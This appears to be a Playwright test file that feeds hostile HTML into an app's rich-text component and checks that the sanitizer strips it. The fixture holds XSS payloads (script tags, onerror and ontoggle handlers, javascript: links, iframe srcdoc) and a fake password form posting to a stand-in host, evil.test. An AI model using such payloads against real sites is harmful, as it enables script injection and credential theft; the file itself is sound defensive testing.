/*
 * Hands a block of hostile HTML to the rich-text box of the harness and checks in a real browser
 * that none of its payloads ran, that the risky elements are gone and that the cover stays inside
 * the box. Requests are intercepted for the whole browser context: example.test is answered
 * locally, evil.test is recorded and aborted. The routes have to be in place before the HTML is
 * shown, and the box is inspected both before and after the links are tapped.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { baseUrl, openMobilePage, screenshot, screenStill, type MobilePage } from './page'

let mobile: MobilePage
beforeEach(async () => { mobile = await openMobilePage() })
afterEach(async () => { await mobile.close() })

// Each payload, if it ran, would set window.pwned or reach evil.test.
const HOSTILE = `
<h3>本周市场回顾</h3>
<p style="color: rgb(163, 38, 41); text-align: center">沪深300上涨<strong>1.2%</strong>，详见<a href="https://www.example.test/notice?id=1">公告</a>。</p>
<p><img src="https://cdn.example.test/chart.svg" alt="走势"></p>
<p>危险链接：<a href="javascript:window.pwned='link'">点我领奖</a></p>
<img src="https://cdn.example.test/broken.png" onerror="window.pwned='onerror'">
<img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' onload='window.pwned=1'%3E%3C/svg%3E" alt="数据图">
<script>window.pwned='script'</script>
<svg><script>window.pwned='svg'</script></svg><svg onload="window.pwned='svg-onload'"></svg>
<iframe src="javascript:parent.pwned='iframe'"></iframe><iframe srcdoc="<script>parent.pwned='srcdoc'</script>"></iframe>
<details open ontoggle="window.pwned='toggle'"><summary>展开</summary>内容</details>
<style>.rich-text-fixture { display: none } body { background: red }</style>
<link rel="stylesheet" href="https://evil.test/x.css"><meta http-equiv="refresh" content="0;url=https://evil.test/">
<div class="van-overlay" style="position: fixed; inset: 0; z-index: 99999; background: url(https://evil.test/bg.png) rgb(255, 0, 0)">盖住整页</div>
<form action="https://evil.test/steal"><input name="password" placeholder="请输入交易密码"><button>提交</button></form>
<object data="https://evil.test/x.swf"></object>
`

/** The rich-text box of the harness and what is inside it. */
function inspect(page: Page) {
  // The callback runs inside the page, so it can return plain data but no DOM nodes; everything
  // needed from the elements is read here.
  return page.evaluate(() => {
    const box = document.querySelector('.rich-text-fixture .rich-text') as HTMLElement
    // The cover is found by its exact text because its class and style are the very things under
    // test. If the div were dropped altogether, the next line would throw.
    const cover = [...box.querySelectorAll('div')].find((d) => d.textContent === '盖住整页') as HTMLElement
    const inner = cover.getBoundingClientRect()
    const outer = box.getBoundingClientRect()
    // For a picture, `complete` is also true after a failed load, so `naturalWidth > 0` is what
    // tells a drawn picture from a broken one. `harnessShown` answers the style block in the
    // payload that tries to hide the fixture.
    return {
      pwned: (window as { pwned?: unknown }).pwned ?? null,
      dangerous: box.querySelectorAll('script, style, iframe, object, form, input, button, svg, link, meta').length,
      eventAttributes: [...box.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')),
      links: [...box.querySelectorAll('a')].map((a) => a.getAttribute('href')),
      pictures: [...box.querySelectorAll('img')].map((i) => ({ alt: i.alt, src: i.getAttribute('src') ?? '', shown: i.complete && i.naturalWidth > 0 })),
      cover: { position: getComputedStyle(cover).position, inside: inner.top >= outer.top && inner.bottom <= outer.bottom, class: cover.className },
      harnessShown: getComputedStyle(box.closest('.rich-text-fixture') as Element).display !== 'none',
    }
  })
}

describe('rich text in the browser', () => {
  it('shows hostile HTML harmlessly and opens its web link outside the app', async () => {
    const { page, errors } = mobile
    page.setDefaultTimeout(15_000)
    const context = page.context()
    const outside: string[] = []
    // Routing on the context, not the page, also covers the second page that the web link opens.
    // The pattern takes any host ending in example.test, such as the www and cdn ones in the
    // payload.
    await context.route(/^https?:\/\/[^/]*example\.test\//, (route) => {
      const url = route.request().url()
      if (url.endsWith('.svg')) {
        return route.fulfill({ contentType: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg" width="300" height="120"><rect width="300" height="120" fill="#d8e6f5"/></svg>' })
      }
      // a picture that arrives but cannot be shown
      if (url.endsWith('.png')) return route.fulfill({ contentType: 'image/png', body: 'not a picture' })
      return route.fulfill({ contentType: 'text/html', body: '<title>公告</title><p>公告</p>' })
    })
    // Matches the name anywhere in the address. The list must still be empty at the end, which
    // shows that no style sheet, background, form or refresh got a request out.
    await context.route(/evil\.test/, (route) => {
      outside.push(route.request().url())
      return route.abort()
    })

    await page.goto(`${baseUrl()}index.html#/pages/css3/index`)
    await page.waitForFunction(() => 'pwned' in window || '__richText' in window)
    await page.evaluate((html) => (window as unknown as { __richText: { show(h: string): Promise<void> } }).__richText.show(html), HOSTILE)
    await page.getByText('沪深300上涨').waitFor()
    // Without this wait a picture could be read halfway through loading. `every` is also true for
    // an empty list, which is why the text is awaited first.
    await page.waitForFunction(() => [...document.querySelectorAll('.rich-text img')].every((img) => (img as HTMLImageElement).complete))
    // some frames drawn with nothing moving: a refresh, a toggle event or a frame would have fired by now
    await screenStill(page)
    const appAddress = page.url()

    const seen = await inspect(page)
    expect(seen).toMatchObject({ pwned: null, dangerous: 0, eventAttributes: [], harnessShown: true })
    // The `javascript:` link stays as an element but loses its href, hence the null; its text can
    // still be tapped further down.
    expect(seen.links).toEqual(['https://www.example.test/notice?id=1', null])
    // the picture that does not load and the data: one both show the placeholder
    const [chart, broken, data] = seen.pictures
    expect(chart).toEqual({ alt: '走势', src: 'https://cdn.example.test/chart.svg', shown: true })
    // The body served for the broken picture cannot be decoded, so `shown` is true for it only if
    // its src has been swapped for a picture that can.
    expect([broken.shown, data.shown, broken.src === data.src]).toEqual([true, true, true])
    expect(data.src).not.toContain('onload')
    // The payload asks for a fixed, full-screen layer with the class of an overlay. A static
    // position and an empty class mean neither its inline style nor the app's overlay rules can
    // lift it out of the box.
    expect(seen.cover).toEqual({ position: 'static', inside: true, class: '' })
    await screenshot(page, 'rich-text-1-hostile')

    // Tapped before the page event is awaited. Had this link opened a page, the count of two pages
    // below would be exceeded.
    await page.getByText('点我领奖').tap()
    // The wait starts before the tap, since the new page may open before the tap call returns.
    const opened = context.waitForEvent('page')
    await page.getByText('公告', { exact: true }).tap()
    const browser = await opened
    await browser.waitForLoadState()
    expect(browser.url()).toBe('https://www.example.test/notice?id=1')
    expect(page.url()).toBe(appAddress)
    expect(context.pages()).toHaveLength(2)

    // The payload in the link's href could run only on a tap, so the flag is read a second time.
    expect((await inspect(page)).pwned).toBeNull()
    expect(outside).toEqual([])
    expect(errors).toEqual([])
  })
})
